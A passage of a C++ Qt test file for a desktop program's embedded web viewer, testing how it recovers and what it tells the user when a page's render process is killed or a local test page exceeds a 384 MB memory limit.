                  "</script></body></html>");
        showPage(window, media(QStringLiteral("greedy.htm")));
        const qint64 pid = viewer.page()->renderProcessPid();
        QVERIFY(pid > 0);
        if (stop == 0)
            QCOMPARE(evaluate(viewer, QStringLiteral("take(), 'taking'")).toString(), QStringLiteral("taking"));
        else
            QCOMPARE(::kill(pid_t(pid), stop), 0);
        // Taking the memory may take a busy computer a while.
        QTRY_VERIFY_WITH_TIMEOUT(mCompleted.size() >= 3, 60000);
        QVERIFY(waitForPages(3));
        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/home.htm")));
        QCOMPARE(mDialogs.messages, QStringList{message});
        QVERIFY(viewer.page()->renderProcessPid() != pid);
    }

    // An entry's page whose process ends leaves the result as it was: the
    // grid, its rows, the count and the entry picked stay; the user learns
    // why, and the page below is left empty until another entry is picked.
    void aStoppedEntryPageKeepsTheResult_data()
    {
        aStoppedPageGivesWayToTheHomePage_data();
    }
    void aStoppedEntryPageKeepsTheResult()
    {
        QFETCH(int, stop);
        QFETCH(QString, message);
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        auto* page = qobject_cast<ViewerPage*>(viewer.page());
        QVERIFY(page);
        page->SetMemoryBound(384 << 20);
        Toolbar1& toolbar = window.Toolbar11();
        QTest::mouseClick(toolbar.widgetForAction(toolbar.ViewShowAllEntries), Qt::LeftButton);
        AdjustableDataGrid& grid = window.DataGrid1();
        // The user picks the third entry.
        QTRY_VERIFY_WITH_TIMEOUT(!mCompleted.isEmpty() && mCompleted.last().endsWith(QStringLiteral("/vt.dat")), 30000);
        const QModelIndex third = grid.model()->index(2, 0);
        const int entryPages = int(mCompleted.size());
        QTest::mouseClick(grid.viewport(), Qt::LeftButton, {}, grid.visualRect(third).center());
        QTRY_COMPARE_WITH_TIMEOUT(window.mCurrentRecordKey, 3, 30000);
        QTRY_VERIFY_WITH_TIMEOUT(mCompleted.size() > entryPages && mCompleted.last().endsWith(QStringLiteral("/vt.dat")), 30000);
        const int loaded = int(mCompleted.size());
        const qint64 pid = viewer.page()->renderProcessPid();
        QVERIFY(pid > 0);
        if (stop == 0)
            QCOMPARE(evaluate(viewer, QStringLiteral("var kept = []; (function take() { if (kept.length < 64) {"
                                                     " kept.push(new Uint8Array(16 << 20).fill(1)); setTimeout(take, 0); } })(),"
                                                     " 'taking'"))
                         .toString(),
                     QStringLiteral("taking"));
        else
            QCOMPARE(::kill(pid_t(pid), stop), 0);
        QTRY_COMPARE_WITH_TIMEOUT(mDialogs.messages, QStringList{message}, 30000);
        QTRY_VERIFY_WITH_TIMEOUT(mCompleted.size() > loaded, 30000);
        QCOMPARE(mCompleted.mid(loaded), QStringList{QStringLiteral("about:blank")});
        QCOMPARE(evaluate(viewer, QStringLiteral("document.documentElement.outerHTML")).toString(),
                 QStringLiteral("<html><head></head><body></body></html>"));
        QVERIFY(grid.isVisibleTo(&window));
        QCOMPARE(grid.Rows(), 5);
        QVERIFY(window.lbl_NoOfRecords().isVisible());
        QCOMPARE(window.lbl_NoOfRecords().text(), QStringLiteral("5 Record(s)"));
        QCOMPARE(grid.selectionModel()->selectedRows(), QModelIndexList{third});
        QCOMPARE(window.mCurrentRecordKey, 3);
        QCOMPARE(window.mSQL, QStringLiteral("SELECT * FROM [data] ORDER BY ") + mFixture.services.mDefaultSort);
    }

    // A frame of another origin runs in a process of its own: when it takes
    // too much memory, the page is stopped all the same.
    void aFrameThatTakesMemoryStopsThePage()
    {
        wnd_Main& window = openWindow();
        auto* page = qobject_cast<ViewerPage*>(window.WebkitMBS1().page());
        QVERIFY(page);
        page->SetMemoryBound(384 << 20);
        writeFile(media(QStringLiteral("greedy-frame.htm")),
                  "<html><body><script>var kept = [];"
                  "function take() { if (kept.length < 64) { kept.push(new Uint8Array(16 << 20).fill(1)); setTimeout(take, 0); } }"
                  "take();</script></body></html>");
        writeFile(media(QStringLiteral("framing.htm")),
                  "<html><body><iframe src=\"" + PageFileScheme::UrlOf(media(QStringLiteral("greedy-frame.htm"))).toEncoded()
                      + "\"></iframe></body></html>");
        showPage(window, media(QStringLiteral("framing.htm")));
        // Taking the memory may take a busy computer a while.
        QTRY_VERIFY_WITH_TIMEOUT(!mDialogs.messages.isEmpty(), 60000);
        QCOMPARE(mDialogs.messages,
                 QStringList{QStringLiteral("The page was stopped: it used more memory than a page may use (384 MB).")});
        QTRY_VERIFY(mCompleted.last().endsWith(QStringLiteral("/home.htm")));
    }

    // A home page that is stopped again after it was shown again for a
    // stopped page is not shown a third time: the window would show it
    // forever. The user learns that too.
    void aHomePageStoppedTwiceIsNotShownAgain()
    {
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        const QString killed
            = QStringLiteral("The page was stopped: the process that showed it was ended from outside the program.");
        const qint64 first = viewer.page()->renderProcessPid();
        QVERIFY(first > 0);
        QCOMPARE(::kill(pid_t(first), SIGKILL), 0);
        QVERIFY(waitForPages(2));
        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/home.htm")));
        QCOMPARE(mDialogs.messages, QStringList{killed});

        const qint64 second = viewer.page()->renderProcessPid();
        QVERIFY(second > 0 && second != first);
        QCOMPARE(::kill(pid_t(second), SIGKILL), 0);
        for (int tries = 0; tries < 100 && mDialogs.messages.size() < 2; ++tries)
            RunEventLoop(100);
        QCOMPARE(mDialogs.messages,
                 (QStringList{killed, killed + platform::EndOfLine()
                                          + QStringLiteral("The home page was stopped as well; it is not shown again.")}));
        RunEventLoop(1000);
        QCOMPARE(mCompleted.size(), 2);
    }

    // A home page that forwards by itself to a page that is stopped is not
    // shown a third time either: the window would show it, and the user
    // would have to answer for it, forever.
    void aHomePageForwardingToAStoppedPageIsNotShownAgain()
    {
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        auto* page = qobject_cast<ViewerPage*>(viewer.page());
        QVERIFY(page);
        page->SetMemoryBound(384 << 20);
        const QString homePath = media(QStringLiteral("home.htm"));
        QFile home(homePath);
        QVERIFY(home.open(QIODevice::ReadOnly));
        const QByteArray own = home.readAll();
        home.close();
        const auto restore = qScopeGuard([&] { writeFile(homePath, own); });
        writeFile(media(QStringLiteral("greedy-on-load.htm")),
                  "<html><body><script>var kept = [];"
                  "function take() { if (kept.length < 64) { kept.push(new Uint8Array(16 << 20).fill(1)); setTimeout(take, 0); } }"
                  "take();</script></body></html>");
        writeFile(homePath, "<html><head><meta http-equiv=\"refresh\" content=\"0; url=greedy-on-load.htm\"></head>"
                            "<body>Loading</body></html>");
        const qint64 first = viewer.page()->renderProcessPid();
        QVERIFY(first > 0);
        QCOMPARE(::kill(pid_t(first), SIGKILL), 0);
        // Taking the memory may take a busy computer a while.
        QTRY_VERIFY_WITH_TIMEOUT(mDialogs.messages.size() >= 2, 60000);
        QCOMPARE(mDialogs.messages,
                 (QStringList{QStringLiteral("The page was stopped: the process that showed it was ended from outside the program."),
                              QStringLiteral("The page was stopped: it used more memory than a page may use (384 MB).")
                                  + platform::EndOfLine()
                                  + QStringLiteral("The home page was stopped as well; it is not shown again.")}));
        QVERIFY(viewer.url().toString().endsWith(QStringLiteral("/greedy-on-load.htm")));
    }

    // A failure of the program while the web engine has called in reaches the
    // program's last-resort handler: the user sees its message once, and the
    // program ends with exit code 0. Last of all: it ends the event loop.
    void aFailureInsideTheViewEndsTheProgram_data()
    {
        QTest::addColumn<QString>("where");
        QTest::addColumn<int>("row"); // the home page's link the user clicks
        QTest::newRow("navigation") << "navigation" << 4;
        QTest::newRow("followed link") << "followed link" << 0;
        QTest::newRow("new window") << "new window" << 2;
        QTest::newRow("page loaded") << "page loaded" << 4;
        QTest::newRow("picture") << "picture" << -1; // shows all entries
    }
    void aFailureInsideTheViewEndsTheProgram()
    {
        QFETCH(QString, where);
        QFETCH(int, row);
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        FailingPolicy policy(where);
        viewer.InstallWebPolicyDelegate(&policy);
        if (where == QLatin1String("page loaded"))
            connect(&viewer, &HTMLViewer::DocumentComplete, this,
                    [] { throw RuntimeException(QStringLiteral("failed when the page had loaded")); });
        AppTestAccess::ForgetReportedFailure(app);

        QTimer::singleShot(0, &window, [&] {
            if (row < 0)
                window._ViewShowAllEntries_Action();
            else
                clickLink(viewer, row);
        });
        QTimer neverEnded;
        neverEnded.setSingleShot(true);
        connect(&neverEnded, &QTimer::timeout, [] { QCoreApplication::exit(7); });
        neverEnded.start(20000);
        QCOMPARE(app.exec(), 0);
        QCOMPARE(mDialogs.messages, QStringList{kUnexpected});
    }
};

VT_WINDOW_TEST_MAIN(TestWebView)
#include "tst_webview.moc"
